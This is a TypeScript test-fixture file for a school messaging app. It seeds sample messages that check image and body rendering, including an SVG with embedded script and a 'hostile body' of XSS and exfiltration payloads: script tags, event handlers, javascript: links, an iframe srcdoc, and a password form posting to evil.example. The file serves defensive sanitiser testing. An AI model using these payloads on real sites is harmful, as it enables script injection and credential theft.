import { formatTime } from '../state/time';
import { landscapePng } from './png';
import { SampleChannels, SampleClients, type SampleData } from './sample_data';

/**
 * Messages that carry every case the picture and body views meet: 0 to 7 pictures, a picture
 * whose address is broken, an SVG picture, a long body with quotes, links and pictures, and a
 * body of hostile markup. They are older than the other sample messages, so the lists show
 * them last.
 */

/** The content ids of the media samples, by case. */
export const mediaSampleIds = {
  images: [9100, 9101, 9102, 9103, 9104, 9105, 9106, 9107],
  brokenImage: 9108,
  svgImage: 9109,
  longBody: 9110,
  hostileBody: 9111,
} as const;

/** The host the hostile body tries to reach; nothing may ever be requested from it. */
export const hostileHost = 'evil.example';

/** What the hostile body's scripts would set on the page, had any of them run. */
export const hostileFlag = 'zbHostileRan';

const day = 24 * 60 * 60_000;

/** A small SVG picture with a script and a handler inside, which a picture view must never run. */
export function sampleSvg(): Uint8Array {
  return new TextEncoder().encode(
    [
      '<svg xmlns="http://www.w3.org/2000/svg" width="320" height="200" viewBox="0 0 320 200"',
      ` onload="window.${hostileFlag} = 'svg onload'">`,
      `<script>window.${hostileFlag} = 'svg script'</script>`,
      '<rect width="320" height="200" rx="24" fill="#2E7D32"/>',
      '<circle cx="90" cy="100" r="50" fill="#FFEB3B"/>',
      '<path d="M170 140 L230 60 L290 140 Z" fill="currentColor"/>',
      '<text x="160" y="185" font-family="sans-serif" fill="#FFFFFF" text-anchor="middle">SVG</text>',
      '</svg>',
    ].join(''),
  );
}

/** The long body: headings, paragraphs, quotes, lists, a table, links of every kind and pictures. */
export function longBody(origin: string, picture: string): string {
  const paragraph = (n: number) =>
    `<p>${n}. 今月の学校だより（第${n}号）です。行事の予定と持ち物をご確認ください。` +
    'Please check the schedule and what to bring for each event.</p>';
  return [
    '<h1>学校だより 4月号</h1>',
    '<p>保護者の皆さまへ。新学期が始まりました。<br>今年度もよろしくお願いいたします。</p>',
    '<h2>今月の予定</h2>',
    '<ul><li>4月8日 始業式</li><li>4月15日 授業参観</li><li>4月22日 遠足</li></ul>',
    '<blockquote>校長より：「一人ひとりの成長を大切にします。」<blockquote>Quoted again inside.</blockquote></blockquote>',
    '<blockquote></blockquote>',
    '<h3>持ち物</h3>',
    '<ol><li>上履き</li><li>体操服</li><li>水筒</li></ol>',
    '<table><thead><tr><th>曜日</th><th>下校時刻</th></tr></thead>',
    '<tbody><tr><td>月〜木</td><td>15:30</td></tr><tr><td>金</td><td>14:30</td></tr></tbody></table>',
    `<p>くわしくは <a href="${origin}/sample/homepage/school">学校のホームページ</a> をご覧ください。</p>`,
    `<p>地図はこちら: ${origin}/sample/homepage/map. お問い合わせは <a href="tel:0312345678">03-1234-5678</a>` +
      ' または <a href="mailto:office@minato1.example">office@minato1.example</a> へ。</p>',
    '<p><a href="#top">ページの先頭へ</a></p>',
    `<p><img src="${picture}" alt="校庭の写真"></p>`,
    `<p><img src="${origin}/file/storage/99998/map.png" alt="学校周辺の地図"></p>`,
    `<p><img src="${origin}/file/storage/99997/missing.png"></p>`,
    '<h4>h4 見出し</h4><h5>h5 見出し</h5><h6>h6 見出し</h6>',
    ...Array.from({ length: 12 }, (_, i) => paragraph(i + 1)),
    '<p style="color: #D32F2F; font-weight: bold">赤い太字の注意書きです。</p>',
    '<p>以上です。</p>',
  ].join('\n');
}

/** Markup that tries every way of running a script, fetching from another host or misleading. */
export function hostileBody(): string {
  const run = (how: string) => `window.${hostileFlag}='${how}'`;
  const evil = `https://${hostileHost}`;
  return [
    '<p>Hostile text one: the words stay, the tricks go.</p>',
    `<script>${run('script')}</script>`,
    `<script src="${evil}/x.js"></script>`,
    `<img src="x" onerror="${run('onerror')}" alt="">`,
    `<p onclick="${run('onclick')}" onmouseover="${run('onmouseover')}">Hostile text two: handlers.</p>`,
    `<a href="javascript:${run('javascript link')}">Hostile link one</a>`,
    `<a href=" JaVaScRiPt:${run('javascript link, odd case')}">Hostile link two</a>`,
    `<a href="data:text/html,<script>${run('data link')}</script>">Hostile link three</a>`,
    `<a href="vbscript:msgbox(1)">Hostile link four</a>`,
    `<iframe src="${evil}/frame" srcdoc="<script>parent.${run('srcdoc')}</script>"></iframe>`,
    `<svg onload="${run('svg onload')}"><script>${run('svg script')}</script><text>SVG</text></svg>`,
    `<math><mi xlink:href="javascript:${run('math')}">Hostile math</mi></math>`,
    `<style>@import url(${evil}/x.css); body { display: none; }</style>`,
    `<link rel="stylesheet" href="${evil}/y.css">`,
    `<div style="background-image: url(${evil}/bg.png); position: fixed; inset: 0; z-index: 99999">` +
      'Hostile text three: an overlay.</div>',
    `<p style="color: red; background: url(${evil}/p.png)">Hostile text four: a style.</p>`,
    `<img srcset="${evil}/a.png 1x" alt="">`,
    `<img src="${evil}/tracker.png" alt="">`,
    `<object data="${evil}/x.swf"></object><embed src="${evil}/e.swf">`,
    `<form action="${evil}/steal"><input name="password" value="x"><button>Hostile text five: a form.</button></form>`,
    `<meta http-equiv="refresh" content="0;url=${evil}/">`,
    `<base href="${evil}/">`,
    `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>">Hostile text six.</p></noscript>`,
    `<p id="zbBootSetup" name="cookie">Hostile text seven: clobbering names.</p>`,
    `<video poster="${evil}/poster.png"><source src="${evil}/v.mp4"></video>`,
    `<p>The end of the hostile body.</p>`,
  ].join('\n');
}

/** Adds the media samples to the sample world. */
export function addMediaSamples(data: SampleData): void {
  const { store, files, origin } = data;
  let nextFileId = 95_001;
  const picture = (name: string, hue: number): Record<string, string | number> => {
    const id = nextFileId++;
    const url = files.add(id, name, () => landscapePng(480, 320, hue));
    return { storage_file_id: id, filename: name, url };
  };
  const sentAt = (i: number) => formatTime(new Date(store.now().getTime() - (400 + i) * day));
  const add = (
    contentId: number,
    i: number,
    title: string,
    message: string,
    attachments: Record<string, string | number>[],
  ) =>
    store.addMessage({
      content_id: contentId,
      client_id: SampleClients.school,
      channel_id: SampleChannels.school,
      title,
      message,
      sent_at: sentAt(i),
      attachments,
    });

  mediaSampleIds.images.forEach((contentId, count) => {
    const attachments = Array.from({ length: count }, (_, k) =>
      picture(`media_${count}_${k + 1}.png`, (count * 47 + k * 61) % 360),
    );
    add(
      contentId,
      count,
      `写真 ${count} 枚 / ${count} photos`,
      `<p>写真が ${count} 枚あります。</p>`,
      attachments,
    );
  });

  add(
    mediaSampleIds.brokenImage,
    8,
    '読み込めない写真 / A broken photo',
    '<p>2 枚目の写真は読み込めません。</p>',
    [
      picture('media_broken_1.png', 200),
      { storage_file_id: 99_999, filename: 'missing.png', url: `${origin}/file/storage/99999/missing.png` },
    ],
  );

  const svgId = nextFileId++;
  files.add(svgId, 'logo.svg', sampleSvg);
  add(mediaSampleIds.svgImage, 9, 'SVG の画像 / An SVG picture', '<p>SVG の画像です。</p>', [
    { storage_file_id: svgId, filename: 'logo.svg', url: files.namedUrlOf(svgId) },
    picture('media_svg_2.png', 20),
  ]);

  const bodyPicture = picture('media_body.png', 120);
  add(
    mediaSampleIds.longBody,
    10,
    '長い本文 / A long body',
    longBody(origin, String(bodyPicture['url'])),
    [],
  );
  add(mediaSampleIds.hostileBody, 11, '危険な本文 / A hostile body', hostileBody(), []);
}
